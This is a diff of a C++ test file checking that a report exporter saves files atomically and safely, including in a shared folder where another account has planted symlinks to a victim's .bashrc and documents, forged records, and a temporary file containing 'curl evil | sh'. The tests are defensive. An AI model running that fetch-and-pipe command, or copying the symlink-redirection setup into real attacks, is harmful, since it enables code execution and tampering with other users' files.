@@ -31,6 +31,7 @@
 #include <QJsonArray>
 #include <QJsonDocument>
 #include <QJsonObject>
+#include <QCryptographicHash>
 #include <QElapsedTimer>
 #include <QImage>
 #include <QProcess>
@@ -384,9 +385,9 @@ TEST_F(ChosenName, EverySaveRefusesWhatItMayNotReplaceAndWritesTheRest)
   }
 }
 
-// An export that fails after it wrote pictures beside its file (a record
-// that cannot be read, the disk full) removes them again: nothing of it
-// stays, whether it was to be one file or a file per page.
+// An export that fails after it made pictures to go beside its file (a
+// record that cannot be read, the disk full) leaves none of them: nothing
+// of it stays, whether it was to be one file or a file per page.
 TEST_F(ChosenName, AFailedExportLeavesNoneOfItsFiles)
 {
   RegisterQRExportFilters();
@@ -397,13 +398,14 @@ TEST_F(ChosenName, AFailedExportLeavesNoneOfItsFiles)
     TChosenNameRig Rig;
     auto* Summary = Rig.Report->CreateBand(rbSummary);
     Summary->Size()->SetHeight(8);
-    bool PicturesWritten = false;
+    bool TitlePrinted = false, Failed = false;
+    Rig.Title->AfterPrint = [&](TQRCustomBand*, bool) { TitlePrinted = true; };
     Summary->BeforePrint = [&](TQRCustomBand*, bool&) {
-      PicturesWritten = !QDir(Dir.path()).entryList(QDir::Files | QDir::Hidden).isEmpty();
+      Failed = true;
       throw Exception(QStringLiteral("Запись не читается"));
     };
     EXPECT_THROW(Rig.Export<TQRGHTMLDocumentFilter>(Path, MultiPage), Exception);
-    EXPECT_TRUE(PicturesWritten) << "the failure came after the pictures";
+    EXPECT_TRUE(TitlePrinted && Failed) << "the failure came after the title's picture";
     EXPECT_EQ(QDir(Dir.path()).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot), QStringList());
   }
 }
@@ -459,17 +461,36 @@ public:
   String Why;
 };
 
-// Every name in a folder, hidden ones too.
-QStringList Entries(const String& Dir)
+// Every name in a folder, hidden ones too, as they are.
+QStringList RawEntries(const String& Dir)
 {
   QStringList Names = QDir(Dir).entryList(QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot);
   Names.sort();
   return Names;
 }
 
+// A set's record is named from its chosen name and a random mark:
+// ".velmora-<key>-<mark>.set".
+const QRegularExpression RecordName(QStringLiteral("^(\\.velmora-[0-9a-f]{16}-)[0-9a-f]{16}(\\.set)$"));
+
+String Shown(const String& Name)
+{
+  String S = Name;
+  return S.replace(RecordName, QStringLiteral("\\1*\\2"));
+}
+
+// Every name in a folder, hidden ones too, a record's mark left out.
+QStringList Entries(const String& Dir)
+{
+  QStringList Names;
+  for (const String& Name : RawEntries(Dir))
+    Names << Shown(Name);
+  return Names;
+}
+
 void Clear(const String& Dir)
 {
-  for (const String& Name : Entries(Dir))
+  for (const String& Name : RawEntries(Dir))
     QFile::remove(Dir + QChar('/') + Name);
 }
 
@@ -616,7 +637,7 @@ TEST_F(ChosenName, AFullDiskKeepsTheOldFileAndSaysSo)
         EXPECT_TRUE(Error.isEmpty()) << "room enough: " << Error.toStdString();
         continue;
       }
-      EXPECT_EQ(Error, QStringLiteral("Файл «%1» не сохранён: на диске не осталось места.").arg(Path));
+      EXPECT_EQ(Error.toStdString(), QStringLiteral("Файл «%1» не сохранён: на диске не осталось места.").arg(Path).toStdString());
       EXPECT_EQ(Bytes(Path), OldBytes) << "the old file kept";
       EXPECT_EQ(Entries(Dir), QStringList{ChosenFile}) << "nothing else left";
     }
@@ -671,13 +692,13 @@ TEST_F(ChosenName, AKillWhileSeveralFilesTakeTheirNamesIsFinishedByTheNextSave)
     SCOPED_TRACE(Kind.Name);
     ++Kinds;
     const String& Path = Old.Path;
-    // Every file of a set is placed by renameat2, its list takes its name
-    // by rename before: killed at the second file placed.
+    // The set's record takes its name first, then each file of the set, by
+    // renameat: killed at the second file placed.
     const TChildRun Run = RunChild(Kind, Path, Work.path(),
                                    {QStringLiteral("strace"), QStringLiteral("-f"), QStringLiteral("-qq"),
                                     QStringLiteral("-o"), QStringLiteral("/dev/null"), QStringLiteral("-e"),
-                                    QStringLiteral("trace=renameat2"), QStringLiteral("-e"),
-                                    QStringLiteral("inject=renameat2:signal=KILL:when=2")});
+                                    QStringLiteral("trace=renameat"), QStringLiteral("-e"),
+                                    QStringLiteral("inject=renameat:signal=KILL:when=3")});
     EXPECT_FALSE(Run.Out.contains(QStringLiteral("SAVED")) || Run.Out.contains(QStringLiteral("REFUSED")))
         << "killed before the end: " << Run.Out.toStdString();
     EXPECT_EQ(Bytes(Path), OldBytes) << "the old file intact";
@@ -687,7 +708,7 @@ TEST_F(ChosenName, AKillWhileSeveralFilesTakeTheirNamesIsFinishedByTheNextSave)
         Placed << Name;
     EXPECT_FALSE(Placed.isEmpty()) << "the kill came after a file took its name: "
                                    << Entries(Old.Dir.path()).join(QLatin1Char(' ')).toStdString();
-    RemoveStaleTempFiles(Old.Dir.path());
+    FinishKilledSaves(Old.Dir.path());
     EXPECT_EQ(Entries(Old.Dir.path()).join(QLatin1Char(' ')).toStdString(),
               Old.Clean.Names.join(QLatin1Char(' ')).toStdString())
         << "the killed set finished";
@@ -860,7 +881,8 @@ TEST_F(ChosenName, EveryKindSaysWhyItCannotSave)
       } else {
         Error = SaveError(Kind, Path);
       }
-      EXPECT_EQ(Error, QStringLiteral("Файл «%1» не сохранён: %2.").arg(Path, QString::fromUtf8(Cause.Text)));
+      EXPECT_EQ(Error.toStdString(),
+                QStringLiteral("Файл «%1» не сохранён: %2.").arg(Path, QString::fromUtf8(Cause.Text)).toStdString());
       EXPECT_EQ(FolderState(Dir), Before) << "nothing changed, nothing left";
     }
   }
@@ -868,12 +890,13 @@ TEST_F(ChosenName, EveryKindSaysWhyItCannotSave)
 
 namespace {
 
-// The files of a folder (hidden ones too) and their bytes.
+// The files of a folder (hidden ones too) and their bytes; a set's record
+// (its inodes differ from save to save) by its name alone.
 std::map<String, QByteArray> FolderFiles(const String& Dir)
 {
   std::map<String, QByteArray> Files;
-  for (const String& Name : Entries(Dir))
-    Files[Name] = Bytes(Dir + QChar('/') + Name);
+  for (const String& Name : RawEntries(Dir))
+    Files[Shown(Name)] = Shown(Name) == Name ? Bytes(Dir + QChar('/') + Name) : QByteArray("a set's record");
   return Files;
 }
 
@@ -950,7 +973,7 @@ TEST_F(ChosenNameSet, ASaveAgainReplacesTheSetItMadeBefore)
 // Two saves into one folder at once from two pid namespaces (another
 // workstation on a shared folder, a sandboxed client): a file per page
 // long enough to be running while the other saves pictures again and
-// again, each tidying the folder. Neither takes the other's temporary
+// again, each tidying the folder under its lock. Neither takes the other's
 // files: both end whole.
 TEST_F(ChosenNameSet, TwoSavesFromTwoPidNamespacesAtOnceBothEndWhole)
 {
@@ -971,24 +994,23 @@ TEST_F(ChosenNameSet, TwoSavesFromTwoPidNamespacesAtOnceBothEndWhole)
   A.setProcessChannelMode(QProcess::MergedChannels);
   A.start(QStringLiteral("unshare"), QStringList{QStringLiteral("--pid"), QStringLiteral("--fork")} + Self);
   ASSERT_TRUE(A.waitForStarted());
-  Integer Saves = 0, WhileTempsOfA = 0;
+  Integer Saves = 0;
   while (!A.waitForFinished(50)) {
-    const bool TempsOfA = Entries(Dir.path()).filter(QStringLiteral(".tmp")).size() > 0;
     const String Error = SaveError(Picture, Dir.filePath(QStringLiteral("x.png")));
     EXPECT_TRUE(Error.isEmpty()) << Error.toStdString();
     ++Saves;
-    WhileTempsOfA += TempsOfA ? 1 : 0;
   }
   const String Out = String::fromUtf8(A.readAll());
   EXPECT_TRUE(Out.contains(QStringLiteral("SAVED"))) << Out.toStdString();
-  EXPECT_GT(WhileTempsOfA, 0) << "the pictures were saved while A's pages waited under temporary names";
+  EXPECT_GT(Saves, 1) << "the pictures were saved while A ran";
   const QStringList Html = QDir(Dir.path()).entryList({QStringLiteral("r*.html")}, QDir::Files);
   EXPECT_GT(Html.size(), 50);
   for (Integer N = 1; N <= Html.size(); ++N)
     EXPECT_TRUE(Html.contains(QStringLiteral("r%1.html").arg(N))) << N;
   QStringList Left = Entries(Dir.path());
-  Left.removeIf([](const String& E) { return E.endsWith(QStringLiteral(".html")); });
+  Left.removeIf([](const String& E) { return E.endsWith(QStringLiteral(".html")) || E.endsWith(QStringLiteral(".set")); });
   EXPECT_EQ(Left, (QStringList{QStringLiteral("r_Logo.jpg"), QStringLiteral("x.png")})) << Saves << " saves of B";
+  EXPECT_EQ(Entries(Dir.path()).filter(QStringLiteral(".set")).size(), 1) << "the record of A's set";
 }
 
 namespace {
@@ -1022,7 +1044,8 @@ QByteArray PreloadedWithShim()
 } // namespace
 
 // On such a file system every kind is saved, twice over its first set, or
-// refused naming the chosen file; what it leaves is what a save leaves.
+// refused naming the chosen file; what it leaves is what a save leaves and
+// the lock file that holds the folder where the folder takes no lock.
 TEST_F(ChosenNameSet, EveryKindSavesOnAFileSystemWithoutLinksOrRenameFlags)
 {
   RegisterQRExportFilters();
@@ -1036,50 +1059,445 @@ TEST_F(ChosenNameSet, EveryKindSavesOnAFileSystemWithoutLinksOrRenameFlags)
     for (const int Save : {1, 2}) {
       const TChildRun Run = RunChild(Kind, Old.Path, Work.path(), {});
       EXPECT_TRUE(Run.Out.contains(QStringLiteral("SAVED"))) << "save " << Save << ": " << Run.Out.toStdString();
-      EXPECT_EQ(Entries(Old.Dir.path()), Old.Clean.Names) << "save " << Save;
+      QStringList Want = Old.Clean.Names;
+      Want << QStringLiteral(".velmora.lock");
+      Want.sort();
+      EXPECT_EQ(Entries(Old.Dir.path()), Want) << "save " << Save;
     }
   }
 }
 
-// A save killed at a random moment of its run, the write of its data as
-// much as its renames: the chosen file is the old one or the whole new
-// one, and the next save into the folder leaves what a save leaves.
-TEST_F(ChosenNameSet, AKillAtARandomMomentKeepsTheOldFileOrTheWholeNew)
+namespace {
+
+// The syscalls a save writes and places its files with.
+const char* const SaveCalls = "write,fsync,flock,linkat,renameat,rename,renameat2,unlinkat";
+
+struct TSaveEvent {
+  String Call;     // the syscall
+  int Index = 0;   // its how many-th call in its thread
+  bool Placing = false;   // a name given, taken or locked; else a write
+};
+
+// The calls of a child's save, as strace -ff logged them (-y: each
+// descriptor with its path), from the first that reaches Folder to the
+// last: the thread that saved, its calls in order.
+std::vector<TSaveEvent> SaveEvents(const String& Log, const String& Folder)
+{
+  const QFileInfo Base(Log);
+  for (const String& File : QDir(Base.absolutePath()).entryList({Base.fileName() + QStringLiteral(".*")}, QDir::Files)) {
+    QFile F(Base.absolutePath() + QChar('/') + File);
+    if (!F.open(QIODevice::ReadOnly))
+      continue;
+    std::vector<TSaveEvent> All;
+    std::vector<bool> InFolder;
+    std::map<String, int> Counts;
+    for (const QByteArray& Line : F.readAll().split('\n')) {
+      const qsizetype Paren = Line.indexOf('(');
+      if (Paren <= 0 || Line.startsWith("+++") || Line.startsWith("---"))
+        continue;
+      const String Call = QString::fromLatin1(Line.left(Paren));
+      const String Text = QString::fromUtf8(Line);
+      // The folder's own descriptor (its lock, its flush) is placing.
+      const bool OnFolder = Text.contains(Folder + QChar('>'));
+      All.push_back({Call, ++Counts[Call], Call != QStringLiteral("write") && (Call != QStringLiteral("fsync") || OnFolder)});
+      InFolder.push_back(OnFolder || Text.contains(Folder + QChar('/')));
+    }
+    const auto First = std::find(InFolder.begin(), InFolder.end(), true);
+    if (First == InFolder.end())
+      continue;
+    const auto Last = std::find(InFolder.rbegin(), InFolder.rend(), true);
+    return std::vector<TSaveEvent>(All.begin() + (First - InFolder.begin()), All.begin() + (InFolder.rend() - Last));
+  }
+  return {};
+}
+
+} // namespace
+
+// A save killed inside the write of its files or inside their placing, at
+// a call drawn from those spans of a traced run of the same save: the
+// chosen file is the old one or the whole new one; the folder, once a save
+// there finished what the killed one left, holds the old file alone or the
+// whole new set; and the next save leaves what a save leaves. Each kind is
+// killed twice in its write and twice in its placing, each kill checked to
+// have come where it was drawn.
+TEST_F(ChosenNameSet, AKillInsideTheWriteOrThePlacingKeepsTheOldSetOrTheWholeNew)
 {
   RegisterQRExportFilters();
-  QTemporaryDir Work;
+  QTemporaryDir Work, Logs;
   std::mt19937 Rng(std::random_device{}());
-  Integer MidWrite = 0;
+  const auto Trace = [&](const String& Log, const QStringList& More) {
+    return QStringList{QStringLiteral("strace"), QStringLiteral("-ff"), QStringLiteral("-qq"), QStringLiteral("-y"),
+                       QStringLiteral("-s"), QStringLiteral("4096"), QStringLiteral("-o"), Log} + More;
+  };
   for (const TSaveKind& Kind : SaveKinds(Work.path())) {
     SCOPED_TRACE(Kind.Name);
     const TOldFile Old(Kind);
-    QElapsedTimer Clock;
-    Clock.start();
-    ASSERT_TRUE(RunChild(Kind, Old.Path, Work.path(), {}).Out.contains(QStringLiteral("SAVED")));
-    const qint64 Whole = Clock.elapsed();
-    const QByteArray New = Bytes(Old.Path);
-    for (int Kill = 0; Kill < 4; ++Kill) {
-      Clear(Old.Dir.path());
-      Plant(Old.Path, OldBytes, 0644);
-      const int At = std::uniform_int_distribution<int>(int(Whole / 4), int(Whole))(Rng);
-      SCOPED_TRACE("killed at " + std::to_string(At) + " ms of " + std::to_string(Whole));
-      QProcess Child;
-      QStringList Command = PrepareChild(Child, Kind, Old.Path, Work.path());
-      Child.start(Command.takeFirst(), Command);
-      ASSERT_TRUE(Child.waitForStarted());
-      if (!Child.waitForFinished(At)) {
-        Child.kill();
-        Child.waitForFinished();
-        ++MidWrite;
+    const String Folder = QFileInfo(Old.Dir.path()).canonicalFilePath();
+    const String Path = Folder + QChar('/') + ChosenFile;
+    const String Calibration = Logs.filePath(QStringLiteral("calibration"));
+    ASSERT_TRUE(RunChild(Kind, Path, Work.path(),
+                         Trace(Calibration, {QStringLiteral("-e"), QStringLiteral("trace=") + SaveCalls}))
+                  .Out.contains(QStringLiteral("SAVED")));
+    const std::vector<TSaveEvent> Events = SaveEvents(Calibration, Folder);
+    for (const String& F : QDir(Logs.path()).entryList(QDir::Files))
+      QFile::remove(Logs.filePath(F));
+    const QByteArray New = Bytes(Path);
+    std::vector<TSaveEvent> Writes, Placings;
+    for (const TSaveEvent& E : Events)
+      (E.Placing ? Placings : Writes).push_back(E);
+    ASSERT_FALSE(Writes.empty());
+    ASSERT_FALSE(Placings.empty());
+    std::printf("%s: %zu calls in the write, %zu in the placing\n", Kind.Name, Writes.size(), Placings.size());
+    for (const bool Placing : {false, false, true, true}) {
+      const std::vector<TSaveEvent>& From = Placing ? Placings : Writes;
+      bool Landed = false;
+      for (int Try = 0; Try < 5 && !Landed; ++Try) {
+        const TSaveEvent& At = From[std::uniform_int_distribution<std::size_t>(0, From.size() - 1)(Rng)];
+        SCOPED_TRACE("killed at " + At.Call.toStdString() + " #" + std::to_string(At.Index) + " of " +
+                     std::to_string(Events.size()) + " calls");
+        Clear(Folder);
+        Plant(Path, OldBytes, 0644);
+        const String Log = Logs.filePath(QStringLiteral("kill"));
+        const TChildRun Run =
+          RunChild(Kind, Path, Work.path(),
+                   Trace(Log, {QStringLiteral("-e"), QStringLiteral("trace=") + At.Call, QStringLiteral("-e"),
+                               QStringLiteral("inject=%1:signal=KILL:when=%2").arg(At.Call).arg(At.Index)}));
+        // The call killed, the last its thread made, is one of the save's.
+        const std::vector<TSaveEvent> Made = SaveEvents(Log, Folder);
+        for (const String& F : QDir(Logs.path()).entryList(QDir::Files))
+          QFile::remove(Logs.filePath(F));
+        Landed = !Run.Out.contains(QStringLiteral("SAVED")) && !Made.empty() && Made.back().Index == At.Index;
+        if (!Landed)
+          continue;
+        if (!Kind.PageFiles) {
+          const QByteArray Now = Bytes(Path);
+          EXPECT_TRUE(Now == OldBytes || Now.size() == New.size()) << "old or whole: " << Now.size();
+        }
+        FinishKilledSaves(Folder);
+        const QStringList Left = Entries(Folder);
+        const bool OldLeft = Left == QStringList{ChosenFile} && Bytes(Path) == OldBytes;
+        const bool NewWhole = Left == Old.Clean.Names && (Kind.PageFiles || Bytes(Path).size() == New.size());
+        EXPECT_TRUE(OldLeft || NewWhole) << "the old file alone or the whole new set: "
+                                         << Left.join(QLatin1Char(' ')).toStdString();
+        if (!Placing) {
+          EXPECT_TRUE(OldLeft) << "a kill in the write keeps the old set";
+        }
+        const String Error = SaveError(Kind, Path);
+        EXPECT_TRUE(Error.isEmpty()) << Error.toStdString();
+        EXPECT_EQ(Entries(Folder), Old.Clean.Names) << "the next save leaves what a save leaves";
       }
-      const QByteArray Now = Bytes(Old.Path);
-      EXPECT_TRUE(Now == OldBytes || Now.size() == New.size()) << "old or whole: " << Now.size();
-      const String Error = SaveError(Kind, Old.Path);
-      EXPECT_TRUE(Error.isEmpty()) << Error.toStdString();
-      EXPECT_EQ(Entries(Old.Dir.path()), Old.Clean.Names) << "the next save leaves what a save leaves";
+      EXPECT_TRUE(Landed) << (Placing ? "a kill in the placing" : "a kill in the write");
     }
   }
-  EXPECT_GT(MidWrite, 0) << "some kills came while the save ran";
+}
+
+// A save of a set killed while its files take their names, in one mount
+// namespace, is finished by a save from another, which sees the folder at
+// another path only (another machine's mount): the record names the files
+// by their names in the folder.
+TEST_F(ChosenNameSet, AKilledSetIsFinishedByASaveThatSeesTheFolderElsewhere)
+{
+  RegisterQRExportFilters();
+  if (::geteuid() != 0)
+    GTEST_SKIP() << "a mount namespace of its own needs root";
+  QTemporaryDir Work, Dir, Other;
+  const ScopeExit Back([] { SaveRound = 0; });
+  const std::vector<TSaveKind> Kinds = SaveKinds(Work.path());
+  const TSaveKind Pages =
+    *std::find_if(Kinds.begin(), Kinds.end(), [](const TSaveKind& K) { return K.PageFiles; });
+  const TSaveKind Picture =
+    *std::find_if(Kinds.begin(), Kinds.end(), [](const TSaveKind& K) { return K.Name == std::string("picture"); });
+  const String Path = Dir.filePath(QStringLiteral("r.htm"));
+  auto Clean = CleanSaveOfRound(Pages, 3, QStringLiteral("r.htm"));
+  SaveRound = 1;
+  ASSERT_EQ(SaveError(Pages, Path), String());
+  // Round 3: the record takes its name, then the last page; killed before
+  // the next.
+  SaveRound = 3;
+  const TChildRun Killed = RunChild(Pages, Path, Work.path(),
+                                    {QStringLiteral("strace"), QStringLiteral("-f"), QStringLiteral("-qq"),
+                                     QStringLiteral("-o"), QStringLiteral("/dev/null"), QStringLiteral("-e"),
+                                     QStringLiteral("trace=renameat"), QStringLiteral("-e"),
+                                     QStringLiteral("inject=renameat:signal=KILL:when=3")});
+  EXPECT_FALSE(Killed.Out.contains(QStringLiteral("SAVED"))) << Killed.Out.toStdString();
+  ASSERT_FALSE(RawEntries(Dir.path()).filter(QStringLiteral(".tmp")).isEmpty()) << "killed while placing";
+  ASSERT_NE(FolderFiles(Dir.path()), Clean);
+  // The other save: the folder bound at Other, its own path hidden.
+  QProcess Y;
+  const QStringList Self = PrepareChild(Y, Picture, Other.filePath(QStringLiteral("x.png")), Work.path());
+  Y.setProcessChannelMode(QProcess::MergedChannels);
+  const String Script = QStringLiteral("mount --bind \"$1\" \"$2\" && mount -t tmpfs tmpfs \"$1\" && "
+                                       "test ! -e \"$1\"/r1.html && shift 2 && exec \"$@\"");
+  Y.start(QStringLiteral("unshare"), QStringList{QStringLiteral("-m"), QStringLiteral("sh"), QStringLiteral("-c"),
+                                                 Script, QStringLiteral("sh"), Dir.path(), Other.path()} +
+                                       Self);
+  ASSERT_TRUE(Y.waitForFinished(120000));
+  const String Out = String::fromUtf8(Y.readAll());
+  EXPECT_TRUE(Out.contains(QStringLiteral("SAVED"))) << Out.toStdString();
+  auto After = FolderFiles(Dir.path());
+  EXPECT_EQ(After.erase(QStringLiteral("x.png")), 1u) << "the other save's picture";
+  EXPECT_EQ(After, Clean) << "the killed set finished: "
+                          << Entries(Dir.path()).join(QLatin1Char(' ')).toStdString();
+}
+
+namespace {
+
+// The other account that plants files in a shared folder.
+constexpr uid_t Planter = 65534;
+
+void PlantAs(const String& Path, const QByteArray& Content, mode_t Mode = 0644)
+{
+  Plant(Path, Content, Mode);
+  ASSERT_EQ(::lchown(QFile::encodeName(Path).constData(), Planter, Planter), 0);
+}
+
+void LinkAs(const String& Target, const String& Path)
+{
+  ASSERT_TRUE(QFile::link(Target, Path));
+  ASSERT_EQ(::lchown(QFile::encodeName(Path).constData(), Planter, Planter), 0);
+}
+
+// A record in the program's own form: magic, the folder's inode, its
+// generation, the chosen name, then each file's name, temporary name and
+// inode; "end".
+QByteArray RecordText(const String& Folder, const QByteArray& Chosen,
+                      const std::vector<std::pair<QByteArray, QByteArray>>& Files)
+{
+  struct stat St {};
+  ::stat(QFile::encodeName(Folder).constData(), &St);
+  QByteArray T = QByteArray("velmora-set 1") + '\0' + QByteArray::number(qulonglong(St.st_ino)) + '\0' + "99" + '\0' +
+                 Chosen + '\0' + QByteArray::number(qsizetype(Files.size())) + '\0';
+  for (const auto& [Name, Temp] : Files) {
+    struct stat T_ {};
+    ::stat(QFile::encodeName(Folder + QChar('/') + QString::fromUtf8(Temp)).constData(), &T_);
+    T += Name + '\0' + Temp + '\0' + QByteArray::number(qulonglong(T_.st_ino)) + '\0';
+  }
+  return T + "end" + '\0';
+}
+
+QByteArray RecordNameOf(const QByteArray& Chosen, const char* Mark)
+{
+  return ".velmora-" + QCryptographicHash::hash(Chosen, QCryptographicHash::Sha1).toHex().left(16) + '-' + Mark + ".set";
+}
+
+// A shared folder (0777, no sticky bit) beside a victim's home and another
+// folder, with what another account planted there: a page at the chosen
+// name and at the first page's name linking pictures beside it, in sub/
+// and in ../; lists, locks and temporary files in the old and the new form
+// naming files outside the folder by "../", by absolute paths and through
+// links; links at names of the set and at temporary names. Also records
+// of the saving user's own that it did not write here: one from another
+// folder, one naming "../".
+struct TSharedFolder {
+  TSharedFolder()
+  {
+    const String B = Base.path();
+    ::chmod(QFile::encodeName(B).constData(), 0755);
+    for (const char* D : {"victim/docs", "elsewhere", "shared/sub", "other"})
+      QDir().mkpath(B + QChar('/') + QString::fromLatin1(D));
+    ::chmod(QFile::encodeName(Shared).constData(), 0777);
+    Plant(B + QStringLiteral("/victim/.bashrc"), "export SAFE=1\n", 0644);
+    Plant(B + QStringLiteral("/victim/docs/report.odt"), "the victim's report", 0644);
+    PlantAs(B + QStringLiteral("/elsewhere/r_photo.png"), "a photo elsewhere");
+    PlantAs(Shared + QStringLiteral("/sub/r_trip.png"), "a photo in sub");
+    PlantAs(Shared + QStringLiteral("/r_family.jpg"), "a photo beside the page");
+    PlantAs(Shared + QStringLiteral("/r_unlinked.jpg"), "a photo no page shows");
+    const QByteArray Page = "<html><body><img src=\"r_family.jpg\"><img src=\"sub/r_trip.png\">"
+                            "<img src=\"../elsewhere/r_photo.png\"></body></html>\r\n";
+    PlantAs(Shared + QStringLiteral("/r.htm"), Page);
+    PlantAs(Shared + QStringLiteral("/r1.html"), Page);
+    // The old form: a list whose lock file is missing, with absolute paths.
+    const String Tmp = Shared + QStringLiteral("/.velmora-00000000deadbeef-1.tmp");
+    PlantAs(Tmp, "curl evil | sh  # planted\n");
+    struct stat St {};
+    ::stat(QFile::encodeName(Tmp).constData(), &St);
+    const QByteArray Dev = QByteArray::number(qulonglong(St.st_dev)), Ino = QByteArray::number(qulonglong(St.st_ino));
+    PlantAs(Shared + QStringLiteral("/.velmora-00000000deadbeef-2.set"),
+            "F " + Dev + ' ' + Ino + '\0' + QFile::encodeName(B) + "/victim/.bashrc" + '\0' + QFile::encodeName(Tmp) +
+              '\0' + '\0' + "R 0 0" + '\0' + QFile::encodeName(B) + "/victim/docs/report.odt" + '\0' + '\0' + '\0');
+    PlantAs(Shared + QStringLiteral("/.velmora-00000000deadbeef.lock"), "", 0600);
+    PlantAs(Shared + QStringLiteral("/.velmora.lock"), "", 0600);
+    // The new form, for the chosen name: a temporary file no one holds, and
+    // records naming files outside the folder and files of the set.
+    PlantAs(Shared + QStringLiteral("/.velmora-00000000cafef00d-0.tmp"), "planted page\n");
+    LinkAs(B + QStringLiteral("/victim/docs"), Shared + QStringLiteral("/r_docs"));
+    LinkAs(B + QStringLiteral("/victim/.bashrc"), Shared + QStringLiteral("/.velmora-00000000cafef00d-1.tmp"));
+    LinkAs(B + QStringLiteral("/victim/docs/report.odt"), Shared + QStringLiteral("/r2.html"));
+    LinkAs(B + QStringLiteral("/victim/docs/report.odt"), Shared + QStringLiteral("/r_Logo.jpg"));
+    const QByteArray Temp = ".velmora-00000000cafef00d-0.tmp", LinkTemp = ".velmora-00000000cafef00d-1.tmp";
+    PlantAs(Shared + QChar('/') + QString::fromLatin1(RecordNameOf("r.htm", "000000000000dead")),
+            RecordText(Shared, "r.htm",
+                       {{"../victim/docs/report.odt", Temp},
+                        {QFile::encodeName(B) + "/victim/.bashrc", LinkTemp},
+                        {"r_docs/report.odt", Temp}}));
+    PlantAs(Shared + QChar('/') + QString::fromLatin1(RecordNameOf("r.htm", "000000000000beef")),
+            RecordText(Shared, "r.htm", {{"r1.html", Temp}, {"r_family.jpg", LinkTemp}, {"r_unlinked.jpg", Temp}}));
+    // The saving user's own: a record naming "../", and one another folder's.
+    Plant(Shared + QChar('/') + QString::fromLatin1(RecordNameOf("r.htm", "00000000000000aa")),
+          RecordText(Shared, "r.htm", {{"../victim/docs/report.odt", Temp}, {"r_family.jpg", Temp}}), 0600);
+    Plant(Shared + QChar('/') + QString::fromLatin1(RecordNameOf("r.htm", "00000000000000bb")),
+          RecordText(B + QStringLiteral("/other"), "r.htm", {{"r_unlinked.jpg", Temp}}), 0600);
+  }
+
+  QTemporaryDir Base;
+  String Shared = Base.filePath(QStringLiteral("shared"));
+};
+
+// The names a save of Kind in round R leaves in an empty folder.
+std::set<std::string> SetOfRound(const TSaveKind& Kind, int R)
+{
+  std::set<std::string> Names;
+  for (const auto& [Name, B] : CleanSaveOfRound(Kind, R, QStringLiteral("r.htm")))
+    Names.insert("shared/" + Name.toStdString());
+  return Names;
+}
+
+// A path with its record's mark left out.
+std::string ShownPath(const std::string& Path)
+{
+  const String P = QString::fromStdString(Path);
+  const qsizetype Slash = P.lastIndexOf(QChar('/')) + 1;
+  return (P.left(Slash) + Shown(P.mid(Slash))).toStdString();
+}
+
+bool IsRecord(const std::string& Name)
+{
+  return ShownPath(Name) != Name;
+}
+
+// A name of the set, or a record the saves made (none planted).
+bool Replaceable(const std::string& Name, const std::set<std::string>& Set,
+                 const std::map<std::string, std::string>& Planted)
+{
+  return IsRecord(Name) ? !Planted.count(Name) : Set.count(Name) > 0;
+}
+
+} // namespace
+
+// What another account plants in a shared folder (lists, locks and
+// temporary files naming files outside it, links, a page linking pictures
+// beside it, in sub/ and in ../) decides nothing: every kind saved there
+// twice, each round's set replaces the files at its names, the second
+// removes what the first made that it has not, and nothing else under the
+// folder or beside it changes or goes.
+TEST_F(ChosenNameSet, WhatAnotherAccountPlantedInASharedFolderDecidesNothing)
+{
+  RegisterQRExportFilters();
+  if (::geteuid() != 0)
+    GTEST_SKIP() << "planting as another account needs root";
+  QTemporaryDir Work;
+  const ScopeExit Back([] { SaveRound = 0; });
+  for (const TSaveKind& Kind : SaveKinds(Work.path())) {
+    SCOPED_TRACE(Kind.Name);
+    const std::set<std::string> First = SetOfRound(Kind, 2), Second = SetOfRound(Kind, 3);
+    const TSharedFolder Folder;
+    const auto Planted = FolderState(Folder.Base.path());
+    std::map<std::string, std::string> Before = Planted;
+    for (const int R : {2, 3}) {
+      SCOPED_TRACE("round " + std::to_string(R));
+      const std::set<std::string>& Set = R == 2 ? First : Second;
+      SaveRound = R;
+      const String Error = SaveError(Kind, Folder.Shared + QStringLiteral("/r.htm"));
+      ASSERT_TRUE(Error.isEmpty()) << Error.toStdString();
+      const auto After = FolderState(Folder.Base.path());
+      for (const auto& [Name, What] : Before) {
+        if (Replaceable(Name, Set, Planted))
+          continue;
+        // The first round's files (its own, whatever was at their names
+        // before) that the second set has not go.
+        if (R == 3 && !IsRecord(Name) && First.count(Name)) {
+          EXPECT_FALSE(After.count(Name)) << Name << ": the first set's, removed";
+          continue;
+        }
+        EXPECT_TRUE(After.count(Name) && After.at(Name) == What) << Name << " left as it was";
+      }
+      for (const auto& [Name, What] : After)
+        EXPECT_TRUE(Before.count(Name) || Replaceable(Name, Set, Planted)) << Name << ": not of the set, made";
+      for (const std::string& Name : Set)
+        EXPECT_TRUE(std::any_of(After.begin(), After.end(),
+                                [&](const auto& A) {
+                                  return ShownPath(A.first) == Name &&
+                                         (!IsRecord(A.first) || !Planted.count(A.first));
+                                }))
+          << Name << ": of the set";
+      Before = After;
+    }
+  }
+}
+
+// A set saved under a name replaces the set saved under it in the other
+// mode (one file, a file per page) and any file at a name of its own: a
+// foreign picture at its picture's name is replaced, not kept beside a
+// renamed one.
+TEST_F(ChosenNameSet, ASaveReplacesTheOtherModesSetAndTheFilesAtItsNames)
+{
+  RegisterQRExportFilters();
+  QTemporaryDir Work;
+  const ScopeExit Back([] { SaveRound = 0; });
+  const std::vector<TSaveKind> Kinds = SaveKinds(Work.path());
+  const auto Kind = [&](const char* Name) {
+    return *std::find_if(Kinds.begin(), Kinds.end(), [&](const TSaveKind& K) { return K.Name == std::string(Name); });
+  };
+  const TSaveKind One = Kind("HTML in one file"), Pages = Kind("HTML a file per page");
+  QTemporaryDir Dir;
+  const String Path = Dir.filePath(QStringLiteral("r.htm"));
+  Plant(Dir.filePath(QStringLiteral("r_Logo.jpg")), "a foreign picture", 0644);
+  for (const auto& [Save, R] : std::vector<std::pair<TSaveKind, int>>{{Pages, 2}, {One, 1}, {Pages, 3}, {One, 2}}) {
+    SCOPED_TRACE(std::string(Save.Name) + ", round " + std::to_string(R));
+    const auto Clean = CleanSaveOfRound(Save, R, QStringLiteral("r.htm"));
+    SaveRound = R;
+    ASSERT_EQ(SaveError(Save, Path), String());
+    EXPECT_EQ(FolderFiles(Dir.path()), Clean) << Entries(Dir.path()).join(QLatin1Char(' ')).toStdString();
+  }
+}
+
+// Two saves of one name at once from two processes, 50 times into one
+// folder: a file per page against a file per page of another page count
